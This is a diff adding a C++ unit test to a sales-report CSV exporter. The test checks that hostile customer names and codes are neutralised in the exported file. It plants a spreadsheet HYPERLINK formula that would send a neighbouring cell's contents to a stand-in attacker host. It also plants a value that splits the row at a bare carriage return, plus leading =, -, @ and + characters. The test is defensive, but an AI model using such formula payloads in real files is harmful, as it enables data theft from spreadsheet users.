@@ -216,6 +216,31 @@ TEST(SalesCsv, FileByteForByte) {
     EXPECT_EQ(empty.body, mervane::reports::sales_csv_head());
 }
 
+// A spreadsheet runs a cell that starts like a formula and ends a row at a
+// bare carriage return: names that try either come out as plain text in
+// their own cell, while the amounts stay numbers, negative ones included.
+TEST(SalesCsv, HostileNamesStayTextInTheirCell) {
+    StockShop s("sr_csv_hostile");
+    sales_staff(s);
+    auto c = s.api.pool->acquire();
+    test::add_customer(c, {.id = "kx"});
+    c.exec("UPDATE customers SET code = '-KH1', name = $1 WHERE id = 'kx'",
+           std::string("=HYPERLINK(\"http://evil.example/?d=\"&B2,\"Xem\")"));
+    test::add_customer(c, {.id = "ky"});
+    c.exec("UPDATE customers SET code = '@KH2', name = $1 WHERE id = 'ky'", std::string("Ba\rDH9,01/01/2025,x"));
+    const std::int64_t t = 1'741'217'400;
+    test::add_sale_order(c, {.id = "DX", .partner_id = "kx", .date = t, .total = 0});
+    test::add_sale_order(c, {.id = "DY", .partner_id = "ky", .date = t - 60, .total = 0});
+    c.exec_script("UPDATE sale_orders SET employee_id = 'an', revenue = -125000, remaining = -125000 WHERE id = 'DX';"
+                  "UPDATE sale_orders SET employee_id = 'an', order_no = '+DY' WHERE id = 'DY'");
+    auto r = s.owner("GET", "/api/reports/sales-by-employee.csv");
+    ASSERT_EQ(r.status, 200);
+    EXPECT_EQ(r.body, mervane::reports::sales_csv_head() +
+                          "DX,05/03/2025,'-KH1,\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&B2,\"\"Xem\"\")\",An,"
+                          "0,0,-125000,0,0,0,-125000,paid\n"
+                          "'+DY,05/03/2025,'@KH2,\"Ba\rDH9,01/01/2025,x\",An,0,0,0,0,0,0,0,paid\n");
+}
+
 TEST(SalesCsv, Texts) {
     EXPECT_EQ(mervane::reports::sales_csv_file_name(1'741'184'701), "sales_by_employee_20250305_142501.csv");
     struct Case {
